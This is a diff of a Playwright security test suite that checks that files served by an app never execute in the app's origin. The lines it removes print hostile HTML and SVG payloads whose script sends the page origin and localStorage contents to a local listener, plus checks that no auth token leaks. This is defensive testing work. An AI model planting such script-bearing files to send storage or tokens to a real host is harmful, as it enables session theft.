@@ -1,45 +1,22 @@
 import assert from 'node:assert/strict';
 import { readFile } from 'node:fs/promises';
-import { createServer, type Server } from 'node:http';
-import type { AddressInfo } from 'node:net';
-import { after, before, describe, test } from 'node:test';
+import { describe, test } from 'node:test';
 
 import type { Download, Page } from 'playwright-core';
 
 import { onePagePdf } from '../mock-api/pdf';
 import { notificationTable } from '../mock-api/routes/notifications';
 import { SCREEN_TIMEOUT, toastShown, visible, withSignedInApp, type AppSession } from './harness';
+import {
+  assertNothingRan,
+  assertScriptsWouldReport,
+  hits,
+  hostilePage as page,
+  hostileSvg as svg,
+  serve,
+} from './hostileFiles';
 
-// Every hostile file reports to this listener, with the origin it ran in and what that origin's
-// storage holds, the moment its script runs.
-const hits: string[] = [];
-let listener: Server;
-let listenerUrl = '';
-
-before(async () => {
-  listener = createServer((req, res) => {
-    hits.push(decodeURIComponent(req.url ?? ''));
-    res.end();
-  });
-  await new Promise<void>((ready) => listener.listen(0, '127.0.0.1', ready));
-  listenerUrl = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
-});
-
-after(() => new Promise<void>((done) => listener.close(() => done())));
-
-// No "&", "<" or double quote, so one text fits an HTML script, an SVG script and an SVG attribute.
-const report = (name: string) =>
-  `fetch('${listenerUrl}/hit/${name}?'+encodeURIComponent((function(){try{return location.origin+' '+JSON.stringify(localStorage)}catch(e){return location.origin}})()),{mode:'no-cors'})`;
-const page = (name: string) => `<!doctype html><html><body><script>${report(name)}</script></body></html>`;
-const svg = (name: string) =>
-  `<svg xmlns="http://www.w3.org/2000/svg" width="60" height="60" onload="${report(name)}">` +
-  `<script>${report(name)}</script><rect width="60" height="60" fill="#c00"/></svg>`;
 const realPdf = () => Buffer.from(onePagePdf(['Pest control', 'Saturday'])).toString('latin1');
-
-async function serve(app: AppSession, name: string, type: string, body: string): Promise<string> {
-  const answer = (await app.control('file', { name, type, body })) as { url: string };
-  return answer.url;
-}
 
 /** Tabs the app opens, with the type of the document each one shows. */
 function watchTabs(app: AppSession) {
@@ -63,37 +40,6 @@ function watchTabs(app: AppSession) {
 async function saved(download: Promise<Download>) {
   const file = await download;
   return { name: file.suggestedFilename(), bytes: await readFile(await file.path()) };
-}
-
-/** Every token the stand-in has issued; none may ever reach the listener. */
-function issuedTokens(app: AppSession) {
-  const state = app.server.mock.state();
-  return [...state.accessTokens.keys(), ...state.refreshTokens.keys()];
-}
-
-async function assertNothingRan(app: AppSession) {
-  // A script that ran reports within moments; give it that time.
-  await app.page.waitForTimeout(1000);
-  assert.deepEqual(hits, []);
-}
-
-/** The same files opened straight in a tab of their own do run: the listener does hear them. */
-async function assertScriptsWouldReport(app: AppSession, urls: Record<string, string>) {
-  const stranger = await app.context.browser()!.newContext();
-  try {
-    const tab = await stranger.newPage();
-    for (const [name, url] of Object.entries(urls)) {
-      await tab.goto(url);
-      await tab.waitForTimeout(300);
-      assert.ok(
-        hits.some((hit) => hit.startsWith(`/hit/${name}?`)),
-        `${name} reports when it runs`,
-      );
-    }
-  } finally {
-    await stranger.close();
-  }
-  for (const token of issuedTokens(app)) assert.ok(!hits.some((hit) => hit.includes(token)));
 }
 
 describe('files from the server never run as a page of the app', () => {
